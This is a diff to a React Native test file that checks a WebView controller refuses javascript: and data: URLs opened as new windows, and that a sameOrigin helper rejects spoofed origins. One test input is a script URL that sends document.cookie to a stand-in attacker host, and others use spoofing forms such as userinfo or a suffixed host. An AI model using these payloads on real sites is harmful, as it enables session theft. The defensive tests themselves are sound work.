@@ -2,7 +2,7 @@ import { render } from '@testing-library/react-native';
 
 import { lastWebView, resetWebViews, emit } from '../../../test-support/mockWebView';
 import { BACKGROUND_COLOR, SOURCE_TAG, START_URL, USER_AGENT } from '../../config';
-import { createWebViewController } from '../createWebViewController';
+import { createWebViewController, sameOrigin } from '../createWebViewController';
 import { initializeWebViewController, type PageReports } from '../initializeWebViewController';
 import type { WebViewController } from '../port';
 
@@ -174,5 +174,47 @@ describe('initializeWebViewController', () => {
       '🌐 Console: \\u001b[2K',
       '🌐 Console: ✅ x\\u0000',
     ]);
+  });
+
+  // A script address that merely mentions a web address is still a script.
+  it.each([
+    'javascript:location.href="https://start.test.example/"',
+    'JavaScript:fetch("HTTPS://evil.example/?c="+document.cookie)',
+    'data:text/html,<a href="https://x.example/">x</a>',
+  ])('never loads the new window %j', (targetUrl) => {
+    const controller = initializeWebViewController(reports, {
+      log: () => {},
+      onNavigationRequest: () => 'navigate',
+    });
+    render(<controller.Surface />);
+    emit('onOpenWindow', { targetUrl });
+    expect(lastWebView().injectJavaScript).not.toHaveBeenCalled();
+    emit('onOpenWindow', { targetUrl: 'HTTPS://start.test.example/' });
+    expect(lastWebView().injectJavaScript).toHaveBeenCalledTimes(1);
+  });
+});
+
+describe('sameOrigin', () => {
+  const start = 'https://start.test.example/app/';
+  it.each<[string, boolean]>([
+    ['https://start.test.example', true],
+    ['https://start.test.example/other', true],
+    ['HTTPS://Start.Test.Example/x', true],
+    ['https://start.test.example?q', true],
+    ['https://start.test.example#f', true],
+    // Another origin of the same length.
+    ['https://other.test.example/app/', false],
+    ['https://start.test.exampl/app/', false],
+    ['https://start.test.example.evil/', false],
+    ['https://start.test.example:8443/', false],
+    ['https://start.test.example@evil.example/', false],
+    ['http://start.test.example/', false],
+    ['', false],
+  ])('%j is on the start origin: %p', (url, same) => {
+    expect(sameOrigin(url, start)).toBe(same);
+  });
+
+  it('is false when the start address does not parse', () => {
+    expect(sameOrigin('https://start.test.example/', 'not an address')).toBe(false);
   });
 });
